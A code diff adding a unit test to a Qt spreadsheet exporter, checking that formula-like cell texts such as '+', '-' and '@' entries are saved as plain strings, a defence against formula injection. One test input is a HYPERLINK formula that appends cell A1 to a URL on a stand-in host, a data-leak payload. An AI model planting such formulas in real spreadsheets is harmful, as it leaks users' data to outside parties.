@@ -108,3 +108,35 @@ TEST(Xlsx, AFailedWriteLeavesNoHalfFile) {
     EXPECT_TRUE(QFileInfo(dir.filePath(u"taken.xlsx"_qs)).isDir());
     EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 0);
 }
+
+// Texts a spreadsheet would run as formulas are stored as texts, exactly as they are; numbers,
+// negative ones too, as numbers.
+TEST(Xlsx, TextsThatLookLikeFormulasAreStoredAsTexts) {
+    const QString texts[] = {u"=HYPERLINK(\"http://x.example/?\"&A1,\"클릭\")"_qs, u"+82-10-1234"_qs, u"-"_qs,
+                             u"-1234"_qs, u"@SUM(A1)"_qs};
+    const int n = int(std::size(texts));
+    grid::Grid g;
+    g.SetMaxCols(2);
+    g.SetMaxRows(n);
+    g.SetText(0, 1, u"메모"_qs);
+    g.SetText(0, 2, u"금액"_qs);
+    for (int r = 1; r <= n; ++r)
+        g.SetText(r, 1, texts[r - 1]);
+    g.SetValue(1, 2, -5);
+    g.SetFormula(grid::Block::cell(2, 2), u"0-7"_qs);
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"memo.xlsx"_qs);
+    ASSERT_EQ(framework::exportXlsx(g, file, u"메모"_qs), QString());
+    const QJsonArray rows = readBack(file)[0].toObject()[u"rows"_qs].toArray();
+    ASSERT_EQ(rows.size(), n + 2); // title, headers, the rows
+    for (int r = 1; r <= n; ++r) {
+        const QJsonObject cell = rows[r + 1].toArray()[0].toObject();
+        EXPECT_EQ(cell[u"dt"_qs].toString(), u"s"_qs) << texts[r - 1];
+        EXPECT_EQ(cell[u"v"_qs].toString(), texts[r - 1]);
+    }
+    for (const auto& [r, value] : {std::pair{1, -5}, std::pair{2, -7}}) {
+        const QJsonObject cell = rows[r + 1].toArray()[1].toObject();
+        EXPECT_EQ(cell[u"dt"_qs].toString(), u"n"_qs) << r;
+        EXPECT_EQ(cell[u"v"_qs].toInt(), value) << r;
+    }
+}
